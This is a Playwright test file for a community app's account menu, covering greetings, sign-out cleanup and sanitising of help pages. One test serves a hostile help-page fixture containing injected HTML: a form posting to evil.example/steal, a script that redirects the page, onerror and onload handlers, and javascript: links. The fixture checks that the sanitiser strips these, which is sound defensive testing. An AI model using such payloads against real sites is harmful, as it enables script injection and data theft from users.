/*
 * Exercises the account menu from a sign-in on screen through to what a sign-out leaves behind.
 * Most tests start with openAccountMenu, which loads the app, signs in by hand and leaves the menu
 * as the top page; the steps then look inside the top page for its rows and buttons. Server data
 * and replaced answers are laid down before the step that fetches them, because a later change
 * would miss the request. What the app does on the platform side, such as setting the push alias
 * or opening a link, is read back from the in-page fakes through readFake.
 */
import type { Page } from '@playwright/test';
import { test, expect } from './figures';
import { agreementAccepted, frameStarted, openApp, readFake, tabBar } from './app_fakes';
import { signInAs } from './session';
import { stillShot } from './shots';

/** Signs a community user in through the sign-in screen and opens the account menu. */
async function openAccountMenu(page: Page, mobile = '13800000004') {
  // Adds an init script, so it has to run before openApp loads the page. The script runs again on
  // every later load, which keeps the agreement accepted after a reload too.
  await agreementAccepted(page);
  await openApp(page);
  // Resolved afresh at each use: the sign-in page while the fields are filled, the menu page in
  // the last step.
  const top = page.locator('[data-route-page][data-top="true"]');
  await top.locator('input').nth(0).fill(mobile);
  await top.locator('input').nth(1).fill('123456');
  await top.getByRole('button', { name: '登录' }).click();
  // Waits for exactly one install of the push handlers, so this helper suits only the first
  // sign-in after a load.
  await frameStarted(page);
  await page.getByRole('button', { name: '设置' }).click();
  await expect(top.getByText('您好，欢迎登录Pelmora')).toBeVisible();
}

test.describe('account menu', () => {
  test('greets the user, lists the functions and shows the version', async ({ page, top }) => {
    await openAccountMenu(page);
    await expect(top.locator('.user-header')).toHaveText('您好，欢迎登录Pelmora社区用户');
    // An array makes toHaveText check count and order as well, so an extra or moved row fails.
    await expect(top.getByRole('listitem')).toHaveText(['关于我们', '修改用户信息', '意见反馈', '用户协议', '隐私政策', '当前版本V1.0.0']);
    await stillShot(page, 'account_menu');
  });

  test('a user without a name is greeted as a guest', async ({ page, server, top }) => {
    // realName is empty while userName is set, so the greeting must fall to 游客 and not to user10.
    await server.table('users', [{ id: '5f0c3a9e2b7d4e1f8a6c0010', userName: 'user10', userLevel: 5, realName: '', mobile: '13800000010', villageName: '无名社区' }], true);
    await openAccountMenu(page, '13800000010');
    await expect(top.locator('.user-header')).toHaveText('您好，欢迎登录Pelmora游客');
  });

  test('sign-out asks first, then leaves only the sign-in screen, prefilled, with the push alias and data gone', async ({ page, top }) => {
    await openAccountMenu(page);
    await top.getByRole('listitem').filter({ hasText: '关于我们' }).click();
    await expect(top.getByRole('heading', { name: '关于我们' })).toBeVisible();
    await top.getByRole('button', { name: '返回' }).click();

    await top.getByRole('button', { name: '退出登录' }).click();
    const question = page.getByRole('alertdialog', { name: '温馨提示' });
    await expect(question).toContainText('您确定要退出登录吗？');
    await question.getByRole('button', { name: '取消' }).click();
    await expect(question).toHaveCount(0);
    await expect(top.getByText('您好，欢迎登录Pelmora')).toBeVisible();

    await top.getByRole('button', { name: '退出登录' }).click();
    await page.getByRole('alertdialog', { name: '温馨提示' }).getByRole('button', { name: '确定' }).click();
    await expect(top.getByText('还没有账号,请联系管理员')).toBeVisible();
    // One page left in the stack means neither the menu nor the home remains beneath the sign-in
    // screen.
    await expect(page.locator('[data-route-page]')).toHaveCount(1);
    // Prefilled with the user name of the last sign-in.
    await expect(top.locator('input').nth(0)).toHaveValue('13800000004');
    // null is a value the fake holds; a wrong path would give undefined and fail here.
    expect(await readFake(page, 'push.alias')).toBeNull();
    expect(await readFake(page, 'push.handlers')).toEqual({});
    // toContain rejects null even under not, so the stored entry must still exist, only without
    // the user.
    expect(await page.evaluate(() => window.localStorage.getItem('LocalStorage.json'))).not.toContain('kUser');
    // The next start goes to the sign-in screen.
    await page.reload();
    await page.getByText(/跳过/).click();
    await expect(page.getByText('还没有账号,请联系管理员')).toBeVisible();
  });

  test('the help texts show the body part of the help pages, sanitised, with links opened outside', async ({ page, top }) => {
    await openAccountMenu(page);
    await top.getByRole('listitem').filter({ hasText: '用户协议' }).click();
    await expect(top.getByRole('heading', { name: '用户协议' })).toBeVisible();
    await expect(top.locator('[data-help-text]')).toContainText('欢迎使用 Corvel 市生活垃圾分类工作平台 Pelmora。');
    await top.getByRole('button', { name: '返回' }).click();

    await top.getByRole('listitem').filter({ hasText: '隐私政策' }).click();
    const text = top.locator('[data-help-text]');
    await expect(text).toContainText('我们不会向第三方出售您的个人信息。');
    // count() reads once without retrying, which is enough because the wait before it has seen the
    // text drawn.
    expect(await text.locator('script').count()).toBe(0);
    await text.getByText('了解更多').click();
    expect(await readFake(page, 'urlOpener.opened')).toEqual(['https://example.org/privacy']);
    expect(await page.evaluate(() => (window as { __helpPageScriptRan?: boolean }).__helpPageScriptRan)).toBeUndefined();
    await expect(top.getByRole('heading', { name: '隐私政策' })).toBeVisible();
  });

  test('a hostile help page leaves the look and the address of the app alone and runs nothing', async ({ page, server, top, figures }) => {
    const f = figures('help pages');
    f.faults.push('hostile body (style, form, script, frames, script links)');
    f.tried += 1;
    const requests: string[] = [];
    // Listening starts before the sign-in, so requests made while the help page is being built are
    // caught as well.
    page.on('request', (r) => requests.push(r.url()));
    await server.memo({
      'help:agreement.html': `<html><head><title>x</title></head><body><hr />
<style>*{display:none!important} body{background:red}</style>
<div style="position:fixed;inset:0;z-index:99999;background:#000" data-cover>盖住全部</div>
<p>正文保留</p>
<form action="https://evil.example/steal"><input name="code" value="1"><button>提交表单</button></form>
<img src="https://tracker.example/p.gif" onerror="window.__pwned=1">
<iframe src="https://evil.example/frame"></iframe>
<a href="javascript:window.__pwned=2">脚本链接</a><a href="data:text/html,x">数据链接</a>
<script>window.__pwned=3; location.href='https://evil.example/'</script>
<svg onload="window.__pwned=4"></svg>
</body></html>`,
    });
    await openAccountMenu(page);
    const before = page.url();
    await top.getByRole('listitem').filter({ hasText: '用户协议' }).click();
    const text = top.locator('[data-help-text]');
    // Waits for the kept paragraph first: the zero counts that follow would also pass on a page
    // not drawn yet.
    await expect(text).toContainText('正文保留');
    await expect(text.locator('style, form, input, button, img, iframe, script, svg, [style]')).toHaveCount(0);
    await expect(text.locator('a[href]')).toHaveCount(0);
    // The page's look is the app's: the title bar shows, the body keeps its colour.
    await expect(top.getByRole('heading', { name: '用户协议' })).toBeVisible();
    expect(await page.evaluate(() => getComputedStyle(document.body).backgroundColor)).not.toBe('rgb(255, 0, 0)');
    await text.getByText('脚本链接').click();
    await text.getByText('盖住全部').click();
    await expect(top.getByRole('heading', { name: '用户协议' })).toBeVisible();
    expect(page.url()).toBe(before);
    // The traps write different numbers, 1 for the image, 2 for the link, 3 for the script and 4
    // for the svg, so a failure tells which wrote last.
    expect(await page.evaluate(() => (window as { __pwned?: number }).__pwned)).toBeUndefined();
    expect(await readFake(page, 'urlOpener.opened')).toEqual([]);
    expect(requests.filter((u) => /evil\.example|tracker\.example/.test(u))).toEqual([]);
  });

  // The second answer has status 200 but no closing body tag, so a good status alone must not
  // count as a readable page.
  for (const { what, answer } of [
    { what: 'an error status', answer: { status: 500, body: 'down' } },
    { what: 'a page without its body end', answer: { status: 200, body: '<html><body><hr />only a start' } },
  ]) {
    test(`a help page with ${what} shows the connection failure`, async ({ page, top, figures }) => {
      const f = figures('help pages');
      f.faults.push(what);
      f.tried += 1;
      await page.route('**/help/agreement.html', (route) => route.fulfill({ ...answer, contentType: 'text/html' }));
      await openAccountMenu(page);
      await top.getByRole('listitem').filter({ hasText: '用户协议' }).click();
      await expect(top.getByText('网络连接失败')).toBeVisible();
    });
  }
});

test('the next user starts with empty feature data', async ({ page, server, top }) => {
  await server.memo({ unreadCount: 3 });
  await openAccountMenu(page);
  // Seen first, so that the missing badge at the end proves a reset and not a count that never
  // showed.
  await expect(page.locator('[data-tab-bar] [data-badge]')).toHaveText('3');
  await top.getByRole('button', { name: '退出登录' }).click();
  await page.getByRole('alertdialog', { name: '温馨提示' }).getByRole('button', { name: '确定' }).click();
  await expect(top.getByText('还没有账号,请联系管理员')).toBeVisible();
  // The next user's count cannot be read: the last user's count must not show.
  await server.fail({ path: '/app/xiaoxi/getUserMessageNoReadCount', mode: 'refuse', times: 5 });
  await top.locator('input').nth(0).fill('13800000005');
  await top.locator('input').nth(1).fill('123456');
  await top.getByRole('button', { name: '登录' }).click();
  // Installed by the first frame, cleared at sign-out, installed by the new frame.
  await frameStarted(page, 3);
  // The full tab bar shows that the new frame is drawn before the badge's absence is checked.
  await expect(tabBar(page)).toHaveText(['首页', '社区', '小区', '资讯', '通知']);
  await expect(page.locator('[data-tab-bar] [data-badge]')).toHaveCount(0);
});

test('only the community home opens the account menu', async ({ page, server }) => {
  await signInAs(page, server, '13800000006');
  await agreementAccepted(page);
  await openApp(page);
  // One tab fewer than the community user's five: 社区 is missing.
  await expect(tabBar(page)).toHaveText(['首页', '小区', '资讯', '通知']);
  await expect(page.getByRole('heading', { name: 'Pelmora·居住区' })).toBeVisible();
  await page.getByRole('button', { name: '设置' }).click();
  await expect(page.getByText('您好，欢迎登录Pelmora')).toBeVisible();
});
